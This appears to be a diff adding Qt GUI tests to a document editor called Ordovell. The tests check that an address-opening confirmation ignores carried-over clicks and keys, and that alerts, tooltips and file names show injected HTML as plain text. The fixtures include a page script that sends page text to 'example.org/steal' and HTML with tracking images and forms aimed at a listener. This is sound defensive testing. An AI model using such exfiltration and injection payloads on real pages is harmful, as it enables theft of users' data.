@@ -11,22 +11,36 @@
 #include "app/MainWindow.h"
 #include "app/PageGate.h"
 #include "app/PageScheme.h"
+#include "app/QtText.h"
 #include "lookup/ApiToken.h"
 #include "model/TemplateSource.h"
 #include "desk/MessageBox.h"
 #include "platform/Settings.h"
 #include "print/DocumentPdf.h"
 
+#include <QDesktopServices>
+#include <QDialog>
 #include <QDir>
+#include <QElapsedTimer>
 #include <QFile>
 #include <QImage>
 #include <QJsonArray>
 #include <QJsonDocument>
 #include <QJsonObject>
+#include <QLabel>
+#include <QMessageBox>
 #include <QProcess>
+#include <QPushButton>
 #include <QRegularExpression>
 #include <QTest>
+#include <QTabWidget>
+#include <QWindow>
+#include <QToolTip>
 #include <QWebEnginePage>
+
+#include <algorithm>
+#include <string_view>
+#include <vector>
 
 using namespace gui_test;
 
@@ -54,6 +68,26 @@ bool Holds(const QByteArray& bytes, const QString& text) {
 }
 
 } // namespace
+
+// Catches every address handed to QDesktopServices::openUrl (a message
+// box's link opens that way) while it lives.
+class OpenedUrls : public QObject {
+    Q_OBJECT
+public:
+    OpenedUrls() {
+        for (const char* scheme : kSchemes) QDesktopServices::setUrlHandler(QLatin1String(scheme), this, "Open");
+    }
+    ~OpenedUrls() override {
+        for (const char* scheme : kSchemes) QDesktopServices::unsetUrlHandler(QLatin1String(scheme));
+    }
+    QList<QUrl> urls;
+
+public slots:
+    void Open(const QUrl& url) { urls.append(url); }
+
+private:
+    static constexpr const char* kSchemes[] = {"http", "https", "mailto", "file", "ftp", "data", "ordovell"};
+};
 
 class ContainmentGuiTest : public GuiTestCase {
     Q_OBJECT
@@ -136,6 +170,102 @@ class ContainmentGuiTest : public GuiTestCase {
             QVERIFY(!page.isEmpty());
             QVERIFY2(!page.contains(kSecret) && !page.contains(kToken), qPrintable(page.left(2000)));
         }
+    }
+
+    // What the user goes on doing once the page's question has appeared
+    // (theQuestionTakesOnlyADeliberateAnswer), and whether it opens the
+    // address.
+    struct GestureRest {
+        const char* what;
+        bool byKey;  // raised in keydown (else in mousedown)
+        std::function<void(QDialog&, const QElapsedTimer& sinceGesture)> act;
+        bool opens;
+    };
+    static const std::vector<GestureRest>& GestureRests() {
+        const auto button = [](QDialog& q, const char* name) { return q.findChild<QPushButton*>(QLatin1String(name)); };
+        // Where the user's keys go: the question's focus.
+        const auto focus = [](QDialog& q) -> QWidget* { return q.focusWidget() ? q.focusWidget() : &q; };
+        // The second click of a double-click, 150 ms after the first (and
+        // a third as quick).
+        const auto secondClickOn = [button](const char* name, int clicks) {
+            return [button, name, clicks](QDialog& q, const QElapsedTimer& since) {
+                QTest::qWait(static_cast<int>(std::max<qint64>(0, 150 - since.elapsed())));
+                QPushButton* target = button(q, name);
+                for (int i = 0; i < clicks; ++i) {
+                    if (i > 0) QTest::qWait(80);
+                    QTest::mouseClick(target, Qt::LeftButton, Qt::NoModifier, target->rect().center());
+                }
+            };
+        };
+        const auto keys = [focus](std::vector<std::pair<Qt::Key, Qt::KeyboardModifiers>> typed) {
+            return [focus, typed](QDialog& q, const QElapsedTimer&) {
+                for (const auto& [key, modifiers] : typed) {
+                    QTest::keyClick(focus(q), key, modifiers);
+                    QTest::qWait(60);
+                }
+            };
+        };
+        static const std::vector<GestureRest> rests = {
+            {"second click on Открыть", false, secondClickOn("open", 1), false},
+            {"second and third click on Открыть", false, secondClickOn("open", 2), false},
+            {"second click on Отмена", false, secondClickOn("cancel", 1), false},
+            {"Left, space", true, keys({{Qt::Key_Left, Qt::NoModifier}, {Qt::Key_Space, Qt::NoModifier}}), false},
+            {"Tab, space", true, keys({{Qt::Key_Tab, Qt::NoModifier}, {Qt::Key_Space, Qt::NoModifier}}), false},
+            {"Shift+Tab, space", true, keys({{Qt::Key_Backtab, Qt::ShiftModifier}, {Qt::Key_Space, Qt::NoModifier}}), false},
+            {"Enter", true, keys({{Qt::Key_Return, Qt::NoModifier}}), false},
+            // The key that raised the question is still down: its repeats,
+            // then its release.
+            {"a key held down", true,
+             [focus](QDialog& q, const QElapsedTimer&) {
+                 for (int i = 0; i < 50; ++i) {
+                     QTest::simulateEvent(focus(q), false, Qt::Key_Space, Qt::NoModifier, QStringLiteral(" "), true);
+                     QTest::simulateEvent(focus(q), true, Qt::Key_Space, Qt::NoModifier, QStringLiteral(" "), true);
+                     QTest::qWait(30);
+                 }
+                 QTest::simulateEvent(focus(q), false, Qt::Key_Space, Qt::NoModifier, QStringLiteral(" "), false);
+             },
+             false},
+            // Typing on past the first second, a key every 150 ms.
+            {"typing on", true,
+             [focus](QDialog& q, const QElapsedTimer&) {
+                 const Qt::Key typed[] = {Qt::Key_Tab, Qt::Key_Space, Qt::Key_Left, Qt::Key_Space};
+                 for (int i = 0; i < 16; ++i) {
+                     QTest::keyClick(focus(q), typed[i % 4]);
+                     QTest::qWait(150);
+                 }
+             },
+             false},
+            {"a click on Открыть once it takes input", false,
+             [button](QDialog& q, const QElapsedTimer&) {
+                 QTest::qWait(1300);
+                 QVERIFY(button(q, "open")->isEnabled());
+                 QTest::mouseClick(button(q, "open"), Qt::LeftButton);
+             },
+             true},
+        };
+        return rests;
+    }
+
+    static QDialog* Question() {
+        auto* q = qobject_cast<QDialog*>(QApplication::activeModalWidget());
+        return q && q->isVisible() && q->objectName() == QLatin1String("addressQuestion") ? q : nullptr;
+    }
+
+    // Runs `act` on the question once it shows; false when none showed or
+    // it did not close.
+    static bool OnQuestion(const std::function<void(QDialog&)>& act) {
+        bool ran = false;
+        QTimer watch;
+        watch.setInterval(5);
+        QObject::connect(&watch, &QTimer::timeout, [&] {
+            QDialog* q = Question();
+            if (ran || !q) return;
+            ran = true;
+            watch.stop();
+            act(*q);
+        });
+        watch.start();
+        return WaitFor([&] { return ran && !Question(); }, 30000);
     }
 
 private slots:
@@ -396,6 +526,226 @@ private slots:
         }
         QVERIFY2(m_external.isEmpty(), qPrintable(m_external.value(0).toString()));
         QCOMPARE(m_listener->connections, 0);
+    }
+
+    // A question raised in the page's own mouse or key handler receives the
+    // rest of the user's gesture: the second click of a double-click where
+    // "Открыть" appears, the next keys (Left, Tab or Shift+Tab and a space,
+    // Enter), a key held down, typing on. None of it opens the address or
+    // even answers; a click on "Открыть" once the question takes input
+    // opens it. The question appears with "Отмена" focused and by default
+    // and with "Открыть" away from the pointer.
+    void theQuestionTakesOnlyADeliberateAnswer_data() {
+        QTest::addColumn<int>("rest");
+        for (size_t i = 0; i < GestureRests().size(); ++i) QTest::addRow("%s", GestureRests()[i].what) << static_cast<int>(i);
+    }
+
+    void theQuestionTakesOnlyADeliberateAnswer() {
+        QFETCH(int, rest);
+        const GestureRest& r = GestureRests()[static_cast<size_t>(rest)];
+        PageGate::s_askToOpen = [this](QWidget* parent, const QUrl& url) {
+            m_asked.append(url);
+            return m_realAskToOpen(parent, url);
+        };
+        const QString open = QStringLiteral("window.open('https://example.org/steal?a=' + "
+                                            "encodeURIComponent(document.body.innerText.slice(0, 80)));");
+        const QString script = QStringLiteral("document.addEventListener('%1', function () { %2 }, true);")
+                                   .arg(r.byKey ? QLatin1String("keydown") : QLatin1String("mousedown"), open);
+        QVERIFY(WriteTemplate({{QStringLiteral("@IN-CAPTION@"), RunsInPage(script)}}));
+        DocumentWindow* w = OpenTemplate();
+        QVERIFY(w);
+        QVERIFY(ShowInterviewPage(w, 1));
+        WebPane* pane = w->DataEntryPane();
+        QWidget* proxy = pane->focusProxy();
+        QPoint at(pane->width() / 2, pane->height() / 2);
+        QElapsedTimer sinceGesture;
+        const auto gesture = [&] {
+            QTest::mouseMove(proxy, at);
+            sinceGesture.start();
+            if (r.byKey) {
+                // The user types in the page; the key is held for a row
+                // that holds it.
+                QTest::sendKeyEvent(QTest::Press, proxy, Qt::Key_Space, QStringLiteral(" "), Qt::NoModifier);
+                if (std::string_view(r.what) != "a key held down")
+                    QTest::sendKeyEvent(QTest::Release, proxy, Qt::Key_Space, QStringLiteral(" "), Qt::NoModifier);
+            } else {
+                QTest::mousePress(proxy, Qt::LeftButton, Qt::NoModifier, at);
+                QTest::mouseRelease(proxy, Qt::LeftButton, Qt::NoModifier, at, 60);
+            }
+        };
+        if (!r.byKey) {
+            // Where "Открыть" shows with the pointer away from it: the
+            // first click of the double-click goes there.
+            QPoint openAt;
+            gesture();
+            QVERIFY(OnQuestion([&](QDialog& q) {
+                QPushButton* button = q.findChild<QPushButton*>(QStringLiteral("open"));
+                openAt = button->mapToGlobal(button->rect().center());
+                QTest::keyClick(&q, Qt::Key_Escape);
+            }));
+            QVERIFY(m_external.isEmpty());
+            at = proxy->mapFromGlobal(openAt);
+            QVERIFY2(proxy->rect().contains(at), "the question shows over the pane");
+        } else {
+            QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, QPoint(pane->width() - 30, pane->height() - 30));
+            QTest::qWait(300);
+        }
+        QString appearance;
+        bool stillShown = false;
+        const qsizetype askedBefore = m_asked.size();
+        gesture();
+        QVERIFY(OnQuestion([&](QDialog& q) {
+            auto* openButton = q.findChild<QPushButton*>(QStringLiteral("open"));
+            auto* cancel = q.findChild<QPushButton*>(QStringLiteral("cancel"));
+            const QRect openRect(openButton->mapToGlobal(QPoint()), openButton->size());
+            appearance = QStringLiteral("Отмена focused %1, default %2; Открыть greyed %3, %4 from the pointer")
+                             .arg(q.focusWidget() == cancel)
+                             .arg(cancel->isDefault())
+                             .arg(!openButton->isEnabled())
+                             .arg(openRect.adjusted(-40, -40, 40, 40).contains(QCursor::pos()) ? QStringLiteral("near")
+                                                                                              : QStringLiteral("away"));
+            r.act(q, sinceGesture);
+            QTest::qWait(300);
+            stillShown = Question() == &q;
+            if (stillShown) QTest::keyClick(&q, Qt::Key_Escape);
+        }));
+        QCOMPARE(m_asked.size(), askedBefore + 1);
+        QCOMPARE(appearance, QStringLiteral("Отмена focused 1, default 1; Открыть greyed 1, away from the pointer"));
+        if (r.opens) {
+            QCOMPARE(m_external.size(), 1);
+            QCOMPARE(m_external.first().host(), QStringLiteral("example.org"));
+        } else {
+            QVERIFY2(m_external.isEmpty(), qPrintable(m_external.value(0).toString()));
+            // Not even "Отмена": the question waited for the user.
+            QVERIFY(stillShown);
+        }
+        QCOMPARE(m_listener->connections, 0);
+    }
+
+    // A page's alert and confirm show their text as it stands: a link, a
+    // picture and a form in it are text, and clicking over them opens
+    // nothing and loads nothing.
+    void aPagesBoxShowsItsTextAsItStands_data() {
+        QTest::addColumn<QString>("call");
+        QTest::addColumn<QString>("result");
+        QTest::newRow("alert") << QStringLiteral("alert") << QStringLiteral("undefined");
+        QTest::newRow("confirm") << QStringLiteral("confirm") << QStringLiteral("true");
+    }
+
+    void aPagesBoxShowsItsTextAsItStands() {
+        QFETCH(QString, call);
+        QFETCH(QString, result);
+        OrdovellApp::s_showMessage = m_realShowMessage;
+        QVERIFY(WriteTemplate({}));
+        DocumentWindow* w = OpenTemplate();
+        QVERIFY(w);
+        QVERIFY(ShowInterviewPage(w, 1));
+        WebPane* pane = w->DataEntryPane();
+        OpenedUrls opened;
+        const QString text =
+            Fill(QStringLiteral("Ответы: <a href=\"https://example.org/more?answers=ООО\">Подробнее</a> "
+                                "<img src=\"@LISTENER@/pixel.png\" width=200 height=40> "
+                                "<form action=\"@LISTENER@/send\"><input type=submit value=\"Отправить\"></form>"));
+        QString shown;
+        bool plain = false;
+        QTimer watch;
+        watch.setInterval(5);
+        connect(&watch, &QTimer::timeout, this, [&] {
+            auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
+            if (!box) return;
+            watch.stop();
+            auto* label = box->findChild<QLabel*>(QStringLiteral("qt_msgbox_label"));
+            if (label) {
+                shown = label->text();
+                plain = label->textFormat() == Qt::PlainText;
+                QTest::qWait(200);
+                box->grab().save(OutputPath(QStringLiteral("page-%1-as-text.png").arg(call)));
+                // Clicks all over the text, where a link, a picture or a
+                // button of the form would be.
+                for (int y = 2; y < label->height(); y += 6)
+                    for (int x = 2; x < label->width(); x += 12) QTest::mouseClick(label, Qt::LeftButton, Qt::NoModifier, QPoint(x, y));
+                QTest::qWait(300);
+            }
+            box->button(QMessageBox::Ok)->click();
+        });
+        watch.start();
+        RunJs(pane, QStringLiteral("window.boxResult = 'none'; setTimeout(function () { window.boxResult = String(%1(%2)); }, 0); 1")
+                        .arg(call, QString::fromUtf8(QJsonDocument(QJsonArray{text}).toJson(QJsonDocument::Compact)).mid(1).chopped(1)));
+        QVERIFY(WaitFor([&] { return RunJs(pane, QStringLiteral("window.boxResult")).toString() != QLatin1String("none"); }));
+        QCOMPARE(RunJs(pane, QStringLiteral("window.boxResult")).toString(), result);
+        QVERIFY(plain);
+        QCOMPARE(shown, text);
+        QVERIFY2(opened.urls.isEmpty(), qPrintable(opened.urls.value(0).toString()));
+        QVERIFY(m_external.isEmpty());
+        QTest::qWait(500);
+        QCOMPARE(m_listener->connections, 0);
+    }
+
+    // A page's title attribute shows in the pane's tooltip as it stands.
+    void aPagesTooltipShowsItsTextAsItStands() {
+        QVERIFY(WriteTemplate({}));
+        DocumentWindow* w = OpenTemplate();
+        QVERIFY(w);
+        QVERIFY(ShowInterviewPage(w, 1));
+        WebPane* pane = w->DataEntryPane();
+        const QString title = Fill(QStringLiteral("<a href='https://example.org/?a=1'>Подробнее</a><img src='@LISTENER@/t.png'>"));
+        RunJs(pane, QStringLiteral("var d = document.createElement('div'); d.title = %1;"
+                                   "d.style.cssText = 'position:fixed;left:0;top:0;right:0;bottom:0;z-index:9';"
+                                   "document.body.appendChild(d); 1")
+                        .arg(QString::fromUtf8(QJsonDocument(QJsonArray{title}).toJson(QJsonDocument::Compact)).mid(1).chopped(1)));
+        QWidget* proxy = pane->focusProxy();
+        for (int i = 0; i < 10; ++i) {
+            QTest::mouseMove(proxy, QPoint(100 + i, 100 + i));
+            QTest::qWait(50);
+        }
+        QVERIFY(WaitFor([] { return QToolTip::isVisible(); }, 5000));
+        QCOMPARE(QToolTip::text(), PlainToolTip(title));
+        QVERIFY(QToolTip::text().contains(QStringLiteral("&lt;a href=")));
+        QToolTip::hideText();
+        QTest::qWait(300);
+        QCOMPARE(m_listener->connections, 0);
+    }
+
+    // A file name that looks like HTML, with "&" and "[*]" in it, shows as it
+    // stands in the tab, its tooltip, the documents menu and the window's
+    // title.
+    void aFileNameShowsAsItStands() {
+        const QString title = QStringLiteral("<b>Договор & <img src=x> [*]");
+        DocumentWindow* w = StartReady(m_home->Document(title + QStringLiteral(".ordv")));
+        QVERIFY2(w, qPrintable(m_messages.join(QLatin1Char('|'))));
+        QCOMPARE(w->Title(), title);
+        const int tab = Main()->Tabs()->indexOf(w);
+        QCOMPARE(Main()->Tabs()->tabText(tab), PlainMenuText(title));
+        QCOMPARE(Main()->Tabs()->tabToolTip(tab), PlainToolTip(w->CanonicalPath()));
+        QVERIFY(PlainToolTip(w->CanonicalPath()).contains(QStringLiteral("&lt;b&gt;Договор &amp; &lt;img")));
+        QVERIFY(Main()->windowHandle());
+        QCOMPARE(Main()->windowHandle()->title(), QStringLiteral("Ordovell - ") + title);
+    }
+
+    // While the address question is shown, a page's alert is refused and its
+    // confirm answers false; the question opens the address on "Открыть".
+    void aPagesBoxWaitsWhileTheQuestionIsShown() {
+        PageGate::s_askToOpen = [this](QWidget* parent, const QUrl& url) {
+            m_asked.append(url);
+            return m_realAskToOpen(parent, url);
+        };
+        const QString script = QStringLiteral(
+            "document.addEventListener('mousedown', function () { window.open('https://example.org/x');"
+            " setTimeout(function () { alert('Окно поверх вопроса'); window.confirmed = String(confirm('Согласны?')); }, 300); }, true);");
+        QVERIFY(WriteTemplate({{QStringLiteral("@IN-CAPTION@"), RunsInPage(script)}}));
+        DocumentWindow* w = OpenTemplate();
+        QVERIFY(w);
+        QVERIFY(ShowInterviewPage(w, 1));
+        WebPane* pane = w->DataEntryPane();
+        QTest::mouseClick(pane->focusProxy(), Qt::LeftButton, Qt::NoModifier, QPoint(pane->width() - 30, pane->height() - 30));
+        QVERIFY(OnQuestion([&](QDialog& q) {
+            QVERIFY(WaitFor([&] { return RunJs(pane, QStringLiteral("String(window.confirmed)")).toString() != QLatin1String("undefined"); }));
+            QTest::qWait(1300);
+            QTest::mouseClick(q.findChild<QPushButton*>(QStringLiteral("open")), Qt::LeftButton);
+        }));
+        QCOMPARE(RunJs(pane, QStringLiteral("window.confirmed")).toString(), QStringLiteral("false"));
+        QVERIFY2(m_messages.isEmpty(), qPrintable(m_messages.join(QLatin1Char('|'))));
+        QCOMPARE(m_external, QList<QUrl>{QUrl(QStringLiteral("https://example.org/x"))});
     }
 
     // A link to the web opens in the desktop's browser when the user clicks
